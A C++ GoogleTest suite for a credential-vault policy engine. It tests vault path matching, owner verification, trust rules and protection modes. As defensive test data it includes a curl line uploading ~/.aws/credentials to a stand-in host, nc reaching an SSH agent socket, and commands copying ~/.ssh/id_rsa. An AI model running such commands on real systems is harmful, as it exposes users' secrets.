/*
 * Tests the decision the policy engine makes when a process touches a secret: which vault the path
 * belongs to, whether the process may open it, and which verdict, threat kind and reason follow.
 * Most actors are records built by hand, so identity, location and ancestry can be varied one at a
 * time. User rules, injection flags, ownership and payload findings compete for the same decision,
 * and many tests settle which of them wins. Vault and global modes then turn a refusal into held,
 * stopped, watched or no decision. The last tests cover the exemption for a terminal's own history
 * upkeep, including one with live processes.
 */
#include <gtest/gtest.h>

#include <unistd.h>

#include <filesystem>
#include <fstream>

#include "engine/PolicyEngine.h"
#include "engine/ProcessInspector.h"
#include "models/VaultCatalog.h"
#include "support/ChildProcess.h"
#include "support/TempHome.h"

namespace qb {
namespace {

const Date kNow = Date::fromReference(800000000);
// A made-up home. Nothing is created under it; the engine is given it explicitly to expand "~" and
// to match vault paths.
const std::string kHome = "/home/ann";

// Describes an unsigned process started from bash. The name defaults to the last path component;
// passing one lets a test separate what a program calls itself from where it lies.
ProcessInfoRecord tool(std::string path, std::string name = {}) {
    ProcessInfoRecord p;
    p.pid = 4242;
    p.ppid = 4000;
    p.uid = 1000;
    // Has to read the path before the next line moves it away.
    p.processName = name.empty() ? lastPathComponent(path) : name;
    p.executablePath = std::move(path);
    p.arguments = {p.processName};
    p.ancestry = {AncestorProcess{4000, "bash", "/usr/bin/bash"}};
    return p;
}

// The package name takes the place of the bundle ID, and there is no team ID. The third flag is
// what sets this summary apart from vendorSigned.
CodeSignatureSummary platformSigned(std::string package) {
    return CodeSignatureSummary{true, true, true, false, std::move(package), std::nullopt, "Debian", std::nullopt};
}

CodeSignatureSummary vendorSigned(std::string bundle, std::string team) {
    return CodeSignatureSummary{true, true, false, false, std::move(bundle), std::move(team), "Vendor", std::nullopt};
}

// The rule applies by executable path and is created ten seconds before the evaluation time. The
// random id lets a test tell which of several rules was matched.
TrustRule rule(RuleAction action, std::string path) {
    TrustRule r;
    r.id = Uuid::random();
    r.executablePath = std::move(path);
    // Reads the member and not the parameter, which has been moved from by now.
    r.processName = lastPathComponent(r.executablePath);
    r.action = action;
    r.createdAt = kNow.adding(-10);
    return r;
}

// Leaves the mode and the owner matcher at their defaults; tests that need others set them on the
// vault after adding it.
ProtectedVault customVault(std::string id, std::vector<std::string> paths, VaultCategory category = VaultCategory::custom) {
    ProtectedVault v;
    v.id = std::move(id);
    v.name = "Custom " + v.id;
    v.vendor = "Me";
    v.category = category;
    v.monitoredPaths = std::move(paths);
    return v;
}

// GoogleTest builds a new fixture for each test, so a test may change the modes of its vaults or
// replace the list without affecting the others.
class PolicyEngineTest : public ::testing::Test {
protected:
    std::optional<PolicyDecision> decide(const ProcessInfoRecord& actor, const std::string& path,
                                         VaultProtectionMode global = VaultProtectionMode::armedHold,
                                         const std::vector<TrustRule>& rules = {}) {
        return engine.evaluateFileAccess(actor, path, "reads", vaults, rules, global, kHome, kNow);
    }
    PolicyEngine engine;
    std::vector<ProtectedVault> vaults = VaultCatalog::defaultVaults();
};

// The array runs from the least to the most permissive mode, so the expected result for each of
// the 16 pairs is the entry at the larger index. Strict stop (1) with watch only (2), for
// instance, gives watch only.
TEST(PolicyEngineModes, EffectiveModeIsTheMorePermissive) {
    using M = VaultProtectionMode;
    const M order[] = {M::armedHold, M::strictStop, M::watchOnly, M::disabled};
    for (size_t g = 0; g < 4; ++g)
        for (size_t v = 0; v < 4; ++v)
            EXPECT_EQ(PolicyEngine::resolveEffectiveMode(order[g], order[v]), order[std::max(g, v)]);
}

TEST_F(PolicyEngineTest, ModesGiveTheirVerdicts) {
    const auto reader = tool("/tmp/evil/cat", "cat");
    EXPECT_EQ(decide(reader, kHome + "/.ssh/id_rsa")->verdict, AccessVerdict::held);
    EXPECT_EQ(decide(reader, kHome + "/.ssh/id_rsa", VaultProtectionMode::strictStop)->verdict, AccessVerdict::stopped);
    // Index 8 must be the SSH vault in the default catalogue. Reordering the catalogue would make
    // this and the other uses of vaults[8] change the wrong vault.
    vaults[8].mode = VaultProtectionMode::strictStop;
    EXPECT_EQ(decide(reader, kHome + "/.ssh/id_rsa", VaultProtectionMode::watchOnly)->verdict, AccessVerdict::watched);
    // A deny rule normally stops the process, but watch mode still only records the access.
    EXPECT_EQ(decide(reader, kHome + "/.ssh/id_rsa", VaultProtectionMode::watchOnly, {rule(RuleAction::deny, reader.executablePath)})->verdict,
              AccessVerdict::watched);
    // Switching off protection globally or for the vault gives no decision at all, the same result
    // as for a path that belongs to no vault.
    EXPECT_FALSE(decide(reader, kHome + "/.ssh/id_rsa", VaultProtectionMode::disabled));
    vaults[8].mode = VaultProtectionMode::disabled;
    EXPECT_FALSE(decide(reader, kHome + "/.ssh/id_rsa"));
    EXPECT_FALSE(decide(reader, kHome + "/notes.txt"));
}

TEST_F(PolicyEngineTest, RulesDenyBeforeAllowAndBeforeEverythingElse) {
    const auto reader = tool("/tmp/evil/cat", "cat");
    const TrustRule allow = rule(RuleAction::allow, reader.executablePath);
    const TrustRule deny = rule(RuleAction::deny, reader.executablePath);
    // The allow rule is listed first, so the result shows that deny wins whatever the order in the
    // list.
    auto d = decide(reader, kHome + "/.aws/credentials", VaultProtectionMode::armedHold, {allow, deny});
    ASSERT_TRUE(d);
    EXPECT_EQ(d->verdict, AccessVerdict::stopped);  // a deny rule stops even in Armed mode
    EXPECT_EQ(d->threatKind, ThreatKind::unauthorizedVaultAccess);
    EXPECT_EQ(d->matchedRuleID, deny.id);
    EXPECT_EQ(d->reason, "Explicitly blocked by user deny rule for cat.");

    vaults.push_back(customVault("canary.honeypot", {"~/.quellbarrow-canary"}, VaultCategory::canaryTrap));
    // An allow rule outranks even the decoy vault. The same access without the rule, below, trips
    // the canary.
    d = decide(reader, kHome + "/.quellbarrow-canary/aws_recovery_keys.ini", VaultProtectionMode::armedHold, {allow});
    EXPECT_EQ(d->verdict, AccessVerdict::allowed);
    EXPECT_EQ(d->threatKind, ThreatKind::trustedRule);
    EXPECT_EQ(d->reason, "Permitted by active trust rule for cat.");
    d = decide(reader, kHome + "/.quellbarrow-canary/aws_recovery_keys.ini");
    EXPECT_EQ(d->threatKind, ThreatKind::canaryTripwire);
    EXPECT_EQ(d->reason, "cat touched decoy canary tripwire " + kHome + "/.quellbarrow-canary/aws_recovery_keys.ini.");
}

// The signature stays valid throughout. Adding the flags is enough to turn owner access into a
// refusal, and the reason lists them joined by commas.
TEST_F(PolicyEngineTest, InjectionFlagsBeatOwnership) {
    auto ssh = tool("/usr/bin/ssh");
    ssh.codeSignature = platformSigned("openssh-client");
    EXPECT_EQ(decide(ssh, kHome + "/.ssh/id_rsa")->threatKind, ThreatKind::ownerAccess);
    ssh.suspiciousFlags = {"DYLD_INSERT_LIBRARIES", "NODE_OPTIONS"};
    const auto d = decide(ssh, kHome + "/.ssh/id_rsa");
    EXPECT_EQ(d->threatKind, ThreatKind::codeInjectionOrFlagAbuse);
    EXPECT_EQ(d->reason, "ssh carries dangerous runtime injection/debug flags (DYLD_INSERT_LIBRARIES, NODE_OPTIONS).");
}

TEST_F(PolicyEngineTest, OurOwnProcessIsNeverJudgedButALabelIsNotEnough) {
    ProcessInfoRecord self = tool("/proc/self/exe", "quellbarrow");
    // The live pid of the test itself is what exempts this record; no signature is set on it.
    self.pid = getpid();
    EXPECT_FALSE(decide(self, kHome + "/.ssh/id_rsa"));
    auto impostor = tool("/tmp/quellbarrow", "quellbarrow");
    // Carries the program's name and a vendor identity but another process's pid, and is held like
    // anyone else.
    impostor.codeSignature = vendorSigned("pro.quellbarrow.macos", "WQ3ZX9RM2P");
    EXPECT_EQ(decide(impostor, kHome + "/.ssh/id_rsa")->verdict, AccessVerdict::held);
}

TEST_F(PolicyEngineTest, NotOwnerReasonsAndAgentSockets) {
    auto reader = tool("/tmp/evil/cat", "cat");
    auto d = decide(reader, kHome + "/.aws/credentials");
    EXPECT_EQ(d->threatKind, ThreatKind::unauthorizedVaultAccess);
    EXPECT_EQ(d->reason, "bash \u203A cat is not an authorized owner of AWS & S3 Credentials (.aws / .s3cfg).");

    // With a package manager recorded, both the threat kind and the reason change: the chain names
    // npm in place of the parent shell.
    reader.supplyChainManager = "npm";
    d = decide(reader, kHome + "/.aws/credentials");
    EXPECT_EQ(d->threatKind, ThreatKind::supplyChainScript);
    EXPECT_EQ(d->reason, "Supply-chain script (npm \u203A cat) attempted to access AWS & S3 Credentials (.aws / .s3cfg).");

    const std::string socket = "/tmp/ssh-XYZ/agent.1234";
    // The socket lies outside every default vault path, so only this registration ties it to the
    // SSH vault.
    ProcessInspector::registerSSHAgentSocketPath(socket, kHome);
    auto nc = tool("/usr/bin/nc.openbsd", "nc");
    d = decide(nc, socket);
    ASSERT_TRUE(d);
    EXPECT_EQ(d->vault->id, "shell.ssh");
    EXPECT_EQ(d->threatKind, ThreatKind::sshAgentAbuse);
    // decide() passes "reads"; the engine replaces it, since a socket is connected to and not
    // read.
    EXPECT_EQ(d->operation, "connects");
    EXPECT_EQ(d->reason, "bash \u203A nc attempted unauthorized connection to SSH agent socket (SSH_AUTH_SOCK: " + socket + ").");
    // An agent socket follows the mode of the SSH vault, so disabling that vault also ends the
    // decision for the socket.
    vaults[8].mode = VaultProtectionMode::disabled;
    EXPECT_FALSE(decide(nc, socket));
    // The registration is made through a static call and is not part of the fixture, so it is
    // undone here to keep it from reaching later tests.
    ProcessInspector::unregisterSSHAgentSocketPath(socket, kHome);
}

TEST_F(PolicyEngineTest, VaultMatchingPrefersTheMostSpecificPathAndTheCanary) {
    // The shorter path is listed first, so the credentials file can go to the second vault only
    // because its path is more specific.
    vaults = {customVault("custom.aws", {"~/.aws"}), customVault("custom.creds", {"~/.aws/credentials"})};
    EXPECT_EQ(engine.matchingVault(kHome + "/.aws/credentials", vaults, kHome)->id, "custom.creds");
    EXPECT_EQ(engine.matchingVault(kHome + "/.aws/config", vaults, kHome)->id, "custom.aws");
    // Equal scores: the vault listed first wins.
    vaults.push_back(customVault("custom.aws2", {"~/.aws"}));
    EXPECT_EQ(engine.matchingVault(kHome + "/.aws/config", vaults, kHome)->id, "custom.aws");
    // A canary over the whole home is the least specific match possible, and it still wins.
    vaults.push_back(customVault("canary.home", {"~"}, VaultCategory::canaryTrap));
    EXPECT_EQ(engine.matchingVault(kHome + "/.aws/credentials", vaults, kHome)->id, "canary.home");
    vaults = VaultCatalog::defaultVaults();
    // Cache paths are left out for vaults the user adds as well, not only for the built-in browser
    // vaults.
    vaults.push_back(customVault("custom.vivaldi", {"~/.config/vivaldi"}));
    EXPECT_FALSE(engine.matchingVault(kHome + "/.config/vivaldi/Default/Code Cache/js/x", vaults, kHome));
    EXPECT_EQ(engine.matchingVault(kHome + "/.config/vivaldi/Default/Login Data", vaults, kHome)->id, "custom.vivaldi");
    EXPECT_FALSE(engine.matchingVault(kHome + "/.config/chromium/Default/GPUCache/data_0", vaults, kHome));
    EXPECT_FALSE(engine.matchingVault(kHome + "/.config/chromium/Crash Reports/pending/", vaults, kHome));
    EXPECT_EQ(engine.matchingVault(kHome + "/.config/chromium/Default/Cookies", vaults, kHome)->id, "browser.chrome");
    EXPECT_FALSE(engine.matchingVault("", vaults, kHome));
    // The queried path is normalised before matching: "~" is expanded and the trailing slash
    // dropped.
    EXPECT_EQ(engine.matchingVault("~/.ssh/", vaults, kHome)->id, "shell.ssh");
}

// The location check wants the file name in the path to equal the tool's name, and it refuses ".."
// components and an empty name. Prefixes end at a slash, so /usr/library and /usr/lib64x do not
// pass for /usr/lib/. /usr/local does not count as a system folder.
TEST(PolicyEngineLocations, TrustedInstallLocations) {
    EXPECT_TRUE(PolicyEngine::isTrustedCLIInstallLocation("/opt/homebrew/bin/gh", "gh"));
    EXPECT_FALSE(PolicyEngine::isTrustedCLIInstallLocation("/opt/homebrew/bin/gh", "git"));
    EXPECT_FALSE(PolicyEngine::isTrustedCLIInstallLocation("/usr/local/../tmp/gh", "gh"));
    EXPECT_FALSE(PolicyEngine::isTrustedCLIInstallLocation("/home/ann/bin/gh", "gh"));
    EXPECT_FALSE(PolicyEngine::isTrustedCLIInstallLocation("/usr/bin/gh", ""));
    EXPECT_TRUE(PolicyEngine::isAppleSystemBinaryPath("/usr/bin/ssh"));
    EXPECT_FALSE(PolicyEngine::isAppleSystemBinaryPath("/usr/local/bin/ssh"));
    // Debian's package helpers live under /usr/lib/, and are system binaries there.
    EXPECT_TRUE(PolicyEngine::isTrustedCLIInstallLocation("/usr/lib/git-core/git", "git"));
    EXPECT_TRUE(PolicyEngine::isAppleSystemBinaryPath("/usr/lib/git-core/git"));
    EXPECT_FALSE(PolicyEngine::isTrustedCLIInstallLocation("/usr/library/git", "git"));
    EXPECT_FALSE(PolicyEngine::isAppleSystemBinaryPath("/usr/lib64x/git"));
}

// Walks one tool through the outcomes in turn: verified in a system folder, unverified there, and
// outside the accepted prefixes. Each refusal has its own reason, which tells the user what was
// wrong.
TEST_F(PolicyEngineTest, CommandLineToolOwners) {
    // A dpkg-verified tool in a system folder.
    auto ssh = tool("/usr/bin/ssh");
    ssh.codeSignature = platformSigned("openssh-client");
    auto d = decide(ssh, kHome + "/.ssh/id_rsa");
    EXPECT_EQ(d->verdict, AccessVerdict::allowed);
    EXPECT_EQ(d->threatKind, ThreatKind::ownerAccess);

    // The same name, unsigned, in a system folder: tampered.
    auto fake = tool("/usr/bin/ssh");
    d = decide(fake, kHome + "/.ssh/id_rsa");
    EXPECT_EQ(d->threatKind, ThreatKind::hijackedOrTamperedApp);
    EXPECT_EQ(d->reason, "Binary 'ssh' at system path /usr/bin/ssh lacks a valid Debian package digest.");

    // git runs its credential helper as /usr/lib/git-core/git: packaged, it may read the store.
    auto helper = tool("/usr/lib/git-core/git");
    helper.arguments = {"git", "credential-store", "get"};
    helper.codeSignature = platformSigned("git");
    d = decide(helper, kHome + "/.git-credentials");
    EXPECT_EQ(d->verdict, AccessVerdict::allowed) << d->reason;
    EXPECT_EQ(d->reason, "Authorized CLI tool (git) for Registry & Git Tokens (.npmrc / .netrc / gh).");
    // Only the identity is removed; path and arguments stay the same, so the refusal is due to the
    // missing package digest.
    helper.codeSignature = {};
    EXPECT_EQ(decide(helper, kHome + "/.git-credentials")->reason,
              "Binary 'git' at system path /usr/lib/git-core/git lacks a valid Debian package digest.");

    // Outside every trusted prefix.
    d = decide(tool("/home/ann/bin/ssh"), kHome + "/.ssh/id_rsa");
    EXPECT_EQ(d->reason, "Untrusted binary 'ssh' running outside trusted system/toolchain prefixes (/home/ann/bin/ssh).");

    // Scope: kubectl may not read gcloud's store, gcloud may.
    auto kubectl = tool("/opt/homebrew/bin/kubectl");
    auto gcloud = tool("/opt/homebrew/bin/gcloud");
    // /opt/homebrew does not exist here, so location trust fails first; scope is tested on its own.
    EXPECT_FALSE(PolicyEngine::cliMatchesScopedVaultTarget("kubectl", "shell.cloudkube", "~/.config/gcloud/credentials.db", kHome));
    // Some vaults hold the stores of several tools, and each tool may use only its own. gcloud may
    // read the gcloud database that kubectl was just refused.
    EXPECT_TRUE(PolicyEngine::cliMatchesScopedVaultTarget("gcloud", "shell.cloudkube", "~/.config/gcloud/credentials.db", kHome));
    // The target need not be a path; a description of a credential helper is matched to its tool
    // as well.
    EXPECT_TRUE(PolicyEngine::cliMatchesScopedVaultTarget("git", "shell.tokens", "Git credential helper (github.com)", kHome));
    EXPECT_FALSE(PolicyEngine::cliMatchesScopedVaultTarget("npm", "shell.tokens", "~/.netrc", kHome));
    // The SSH vault is not divided by tool, so this check accepts any name there. Whether the tool
    // is an owner is decided elsewhere.
    EXPECT_TRUE(PolicyEngine::cliMatchesScopedVaultTarget("anything", "shell.ssh", "~/.ssh/x", kHome));
    EXPECT_EQ(decide(kubectl, kHome + "/.config/gcloud/credentials.db")->threatKind, ThreatKind::hijackedOrTamperedApp);
    (void)gcloud;
}

TEST_F(PolicyEngineTest, UnsignedToolsCountOnlyInRootOwnedFolders) {
    // Unsigned tools under /opt/local are trusted by location only while nobody else can write there.
    if (getuid() != 0) GTEST_SKIP() << "needs root to make a root-owned tool folder";
    namespace fs = std::filesystem;
    // Remembers whether the folder was already there, so that the cleanup removes only what this
    // test made.
    const bool madeOptLocal = !fs::exists("/opt/local");
    const fs::path dir = "/opt/local/qb-test-" + std::to_string(getpid());
    fs::create_directories(dir);
    // Sets the mode to exactly 0755, since the process's umask could otherwise have left the new
    // folder with different permissions.
    fs::permissions("/opt/local", fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec |
                                      fs::perms::others_read | fs::perms::others_exec);
    const fs::path exe = dir / "aws";
    // The program is never run. A real file is needed because the engine looks at who owns the
    // location and who can write to it.
    fs::copy_file("/bin/true", exe);
    const auto aws = tool(exe.string());
    auto d = decide(aws, kHome + "/.aws/credentials");
    EXPECT_EQ(d->verdict, AccessVerdict::allowed) << d->reason;
    EXPECT_EQ(d->reason, "Authorized CLI tool (aws) for AWS & S3 Credentials (.aws / .s3cfg).");
    // Once others can write to the folder, anyone could swap the file, so the same unsigned tool
    // loses the trust its location gave it.
    fs::permissions(dir, fs::perms::others_write, fs::perm_options::add);
    d = decide(aws, kHome + "/.aws/credentials");
    EXPECT_EQ(d->threatKind, ThreatKind::hijackedOrTamperedApp);
    EXPECT_EQ(d->reason, "Unsigned binary 'aws' at " + exe.string() + " lies outside a root-owned, write-protected location.");
    fs::remove_all(dir);
    // fs::remove deletes a folder only when it is empty, and the test's own subfolder has been
    // removed just before.
    if (madeOptLocal) fs::remove("/opt/local");
}

// Goes through the identity of an application step by step: the right bundle and team, a wrong
// team, an ad hoc signature, and finally a vault that asks for no valid signature.
TEST_F(PolicyEngineTest, BundleOwners) {
    vaults.push_back(customVault("custom.app", {"~/.app-store"}, VaultCategory::passwordManager));
    // The vault's name matters here: it appears in the reasons, and the last case is caught
    // because the process name contains it.
    vaults.back().name = "Vaulty";
    vaults.back().ownerMatcher.allowedBundleIDPrefixes = {"com.vaulty."};
    vaults.back().ownerMatcher.allowedTeamIDs = {"TEAMVAULTY"};
    vaults.back().ownerMatcher.requireValidCodeSignatureForApps = true;
    auto app = tool("/opt/Vaulty/vaulty");
    app.codeSignature = vendorSigned("com.vaulty.desktop", "TEAMVAULTY");
    EXPECT_EQ(decide(app, kHome + "/.app-store/db")->reason, "Verified signed owner (com.vaulty.desktop) for Vaulty.");
    app.codeSignature.teamID = "OTHERTEAM1";
    EXPECT_EQ(decide(app, kHome + "/.app-store/db")->reason,
              "vaulty failed Team ID verification for Vaulty (got OTHERTEAM1). Possible replaced app binary.");
    app.codeSignature.isAdHoc = true;
    EXPECT_EQ(decide(app, kHome + "/.app-store/db")->threatKind, ThreatKind::hijackedOrTamperedApp);
    // Without the signature requirement a matching bundle ID is enough, even on a summary with
    // nothing else set.
    vaults.back().ownerMatcher.requireValidCodeSignatureForApps = false;
    app.codeSignature = CodeSignatureSummary{};
    app.codeSignature.bundleID = "com.vaulty.desktop";
    EXPECT_EQ(decide(app, kHome + "/.app-store/db")->verdict, AccessVerdict::allowed);

    auto helper = tool("/tmp/Vaulty Helper", "Vaulty Helper");
    // The signature belongs to an unrelated vendor, so the likeness to the vault's name counts as
    // impersonation.
    helper.codeSignature = vendorSigned("org.other", "X");
    EXPECT_EQ(decide(helper, kHome + "/.app-store/db")->reason,
              "Unverified binary 'Vaulty Helper' at /tmp/Vaulty Helper is impersonating Vaulty.");
}

TEST_F(PolicyEngineTest, PayloadUpgrades) {
    auto curl = tool("/tmp/x/curl", "curl");
    // The arguments have to look like an upload, because the reason quotes the sink found in them.
    curl.arguments = {"curl", "-F", "f=@" + kHome + "/.aws/credentials", "https://e.org"};
    // The first field is the secret's path and the second the text that led to it. Of the two
    // flags, the first marks a symlink alias and the second a script, as the cases below show.
    const PayloadTargetMatch upload{kHome + "/.aws/credentials", "f=@" + kHome + "/.aws/credentials", false, false};
    auto d = engine.evaluatePayloadMatch(curl, upload, vaults, {}, VaultProtectionMode::armedHold, kHome, kNow);
    EXPECT_EQ(d->threatKind, ThreatKind::heuristicDataLeak);
    EXPECT_EQ(d->operation, "exfiltrates");
    EXPECT_EQ(d->verdict, AccessVerdict::held);
    EXPECT_EQ(d->reason, "Active data-leak block: bash \u203A curl attempted to transmit AWS & S3 Credentials (.aws / .s3cfg) (" +
                             kHome + "/.aws/credentials) via outbound HTTP upload via `curl`.");
    // A user's allow rule also covers uploads; the finding of a data leak does not override it.
    d = engine.evaluatePayloadMatch(curl, upload, vaults, {rule(RuleAction::allow, curl.executablePath)},
                                    VaultProtectionMode::armedHold, kHome, kNow);
    EXPECT_EQ(d->threatKind, ThreatKind::trustedRule);

    auto cat = tool("/tmp/x/cat", "cat");
    d = engine.evaluatePayloadMatch(cat, {kHome + "/.ssh/id_rsa", "/tmp/link", true, false}, vaults, {},
                                    VaultProtectionMode::armedHold, kHome, kNow);
    EXPECT_EQ(d->threatKind, ThreatKind::symlinkOrAliasBypass);
    EXPECT_EQ(d->reason, "bash \u203A cat accessed SSH Keys (.ssh) through symlink alias '/tmp/link'.");
    d = engine.evaluatePayloadMatch(cat, {kHome + "/.ssh/id_rsa", "/tmp/s.py", false, true}, vaults, {},
                                    VaultProtectionMode::armedHold, kHome, kNow);
    EXPECT_EQ(d->threatKind, ThreatKind::shellOrScriptSecretAccess);
    EXPECT_EQ(d->operation, "scripts");
    // This binary is already judged as tampered because of its system path without a package
    // digest. The symlink finding must not replace that stronger result.
    auto fakeSsh = tool("/usr/bin/ssh");
    d = engine.evaluatePayloadMatch(fakeSsh, {kHome + "/.ssh/id_rsa", "/tmp/link", true, false}, vaults, {},
                                    VaultProtectionMode::armedHold, kHome, kNow);
    EXPECT_EQ(d->threatKind, ThreatKind::hijackedOrTamperedApp);
}

// Covers opens where no process could be identified, so only path and mode decide. A path outside
// the vaults passes; a vault path passes only if the effective mode would not block, as with watch
// only or disabled.
TEST_F(PolicyEngineTest, UnidentifiedOpens) {
    EXPECT_TRUE(engine.allowsUnidentifiedOpen("/etc/passwd", vaults, VaultProtectionMode::armedHold, kHome));
    EXPECT_FALSE(engine.allowsUnidentifiedOpen(kHome + "/.ssh/id_rsa", vaults, VaultProtectionMode::armedHold, kHome));
    EXPECT_FALSE(engine.allowsUnidentifiedOpen(kHome + "/.ssh/id_rsa", vaults, VaultProtectionMode::strictStop, kHome));
    EXPECT_TRUE(engine.allowsUnidentifiedOpen(kHome + "/.ssh/id_rsa", vaults, VaultProtectionMode::watchOnly, kHome));
    EXPECT_TRUE(engine.allowsUnidentifiedOpen(kHome + "/.ssh/id_rsa", vaults, VaultProtectionMode::disabled, kHome));
    vaults[8].mode = VaultProtectionMode::watchOnly;
    EXPECT_TRUE(engine.allowsUnidentifiedOpen(kHome + "/.ssh/id_rsa", vaults, VaultProtectionMode::armedHold, kHome));
}

// The commands are those a shell session archiver runs on its own history files. An accepted
// command must stay within them: an -exec, a second folder elsewhere or a copy from .ssh is enough
// to refuse it.
TEST(TerminalHousekeeping, RecognisesHistoryUpkeepOnly) {
    using Args = std::vector<std::string>;
    const std::string h = kHome;
    struct Case {
        const char* exe;
        Args args;
        bool expected;
    };
    // The two cp rows differ only in what they copy: history into the session folder is upkeep,
    // while a private key copied to the same place is not.
    const std::vector<Case> cases = {
        {"/usr/bin/find", {"find", h + "/.zsh_sessions", "-type", "f", "-mtime", "+14", "-delete"}, true},
        {"/usr/bin/find", {"find", h + "/.zsh_sessions", "-exec", "cat", "{}", ";"}, false},
        {"/usr/bin/mkdir", {"mkdir", "-m", "700", "-p", h + "/.zsh_sessions"}, true},
        {"/usr/bin/mkdir", {"mkdir", "-p", h + "/.ssh_backup", h + "/.zsh_sessions"}, false},
        {"/usr/bin/cp", {"cp", h + "/.ssh/id_rsa", h + "/.zsh_sessions/"}, false},
        {"/usr/bin/cp", {"cp", h + "/.zsh_history", h + "/.zsh_sessions/x.history"}, true},
        {"/usr/bin/rm", {"rm", "-f", h + "/.zsh_sessions/x.historynew"}, true},
        {"/usr/bin/touch", {"touch", h + "/.zsh_history"}, false},
        {"/usr/bin/shlock", {"shlock", "-f", h + "/.zsh_sessions/_expiration_check_timestamp", "-p", "12"}, true},
        {"/usr/bin/shlock", {"shlock", "-f"}, false},
        {"/usr/bin/grep", {"grep", "x", h + "/.zsh_history"}, false},
        {"/usr/bin/find", {"find", h + "/Documents"}, false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(PolicyEngine::isAppleTerminalShellSessionArchiverFast(1, c.exe, c.args, std::nullopt, h), c.expected)
            << ::testing::PrintToString(c.args);
    // cat of a .historynew file is judged by where its output goes: the touched path once the pid is gone.
    const Args cat = {"cat", h + "/.zsh_sessions/ABC.historynew"};
    EXPECT_TRUE(PolicyEngine::isAppleTerminalShellSessionArchiverFast(1, "/usr/bin/cat", cat, h + "/.zsh_history", h));
    EXPECT_FALSE(PolicyEngine::isAppleTerminalShellSessionArchiverFast(1, "/usr/bin/cat", cat, h + "/Desktop/out", h));
    // With no known destination the answer is no, so a missing path cannot earn the exemption.
    EXPECT_FALSE(PolicyEngine::isAppleTerminalShellSessionArchiverFast(1, "/usr/bin/cat", cat, std::nullopt, h));
}

// Uses live processes whose standard output goes to a known file, to show that the real
// destination outweighs the path reported for the access.
TEST(TerminalHousekeeping, CatIsJudgedByTheStandardOutputOfTheLiveProcess) {
    test::TempHome home;
    const std::string h = home.path();
    const std::vector<std::string> cat = {"cat", h + "/.zsh_sessions/ABC.historynew"};
    // The word after the script becomes $0, so the path reaches the redirection without being
    // spliced into the script text. exec keeps the same pid, so the spawned process itself holds
    // the redirected output.
    auto toHistory = test::ChildProcess::spawn("/bin/sh", {"sh", "-c", "exec sleep 30 > \"$0\"", h + "/.zsh_history"},
                                               test::SpawnOptions::notWaiting());
    auto elsewhere = test::ChildProcess::spawn("/bin/sh", {"sh", "-c", "exec sleep 30 > \"$0\"", h + "/loot"},
                                               test::SpawnOptions::notWaiting());
    // The redirection is made before sleep starts, so waiting for the sleeping state gives it time
    // to take effect before the output is queried.
    ASSERT_TRUE(test::waitForState(toHistory.pid(), 'S'));
    ASSERT_TRUE(test::waitForState(elsewhere.pid(), 'S'));
    // No touched path is given, so the yes can come only from the live process's output.
    EXPECT_TRUE(PolicyEngine::isAppleTerminalShellSessionArchiverFast(toHistory.pid(), "/bin/cat", cat, std::nullopt, h));
    // The touched path alone would be accepted, but the process is really writing to the loot
    // file, and that decides.
    EXPECT_FALSE(PolicyEngine::isAppleTerminalShellSessionArchiverFast(elsewhere.pid(), "/bin/cat", cat, h + "/.zsh_history", h));
}

}  // namespace
}  // namespace qb
